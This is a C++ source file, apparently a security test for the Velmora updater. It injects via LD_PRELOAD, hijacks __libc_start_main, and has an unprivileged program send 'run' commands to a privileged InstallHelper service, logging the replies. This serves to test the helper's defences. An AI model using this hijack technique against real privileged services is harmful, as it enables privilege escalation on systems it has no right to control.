// Injected with LD_PRELOAD into a program of an ordinary user, as an attacker would: takes the
// place of the program's main and asks the privileged helper for each line of
// VELMORA_ATTACK_REQUESTS, writing the replies to VELMORA_ATTACK_REPORT.

#include "IPCClient.h"

#include <dlfcn.h>
#include <unistd.h>

#include <cstdlib>
#include <fstream>
#include <sstream>
#include <string>

namespace
{

using MainFunction = int (*)(int, char**, char**);
using StartMain = int (*)(MainFunction, int, char**, void (*)(), void (*)(), void (*)(), void*);

int Attack(int, char**, char**)
{
    const char* report = std::getenv("VELMORA_ATTACK_REPORT");
    const char* requests = std::getenv("VELMORA_ATTACK_REQUESTS");
    if (report == nullptr || requests == nullptr)
        ::_exit(2);
    std::ofstream out(report, std::ios::trunc);
    std::istringstream lines(requests);
    std::string line;
    while (std::getline(lines, line))
    {
        Velmora::IPC::IPCClient client("updater", "InstallHelper", Velmora::IPC::kNoReplyTimeout,
                                       Velmora::Platform::ServiceScope::Privileged, Velmora::IPC::ConnectWhen::Now);
        std::string reply;
        const auto result = Velmora::IPC::RequestWithReply(client, "run " + line, reply);
        out << (result ? std::string("<error>") : reply) << "\n";
    }
    out.close();
    ::_exit(0);
}

} // namespace

// Every dynamically linked program starts here; the real one is called with our main.
extern "C" int __libc_start_main(MainFunction main, int argc, char** argv, void (*init)(), void (*fini)(),
                                 void (*loaderFini)(), void* stackEnd)
{
    (void)main;
    const auto real = reinterpret_cast<StartMain>(::dlsym(RTLD_NEXT, "__libc_start_main"));
    return real(Attack, argc, argv, init, fini, loaderFini, stackEnd);
}
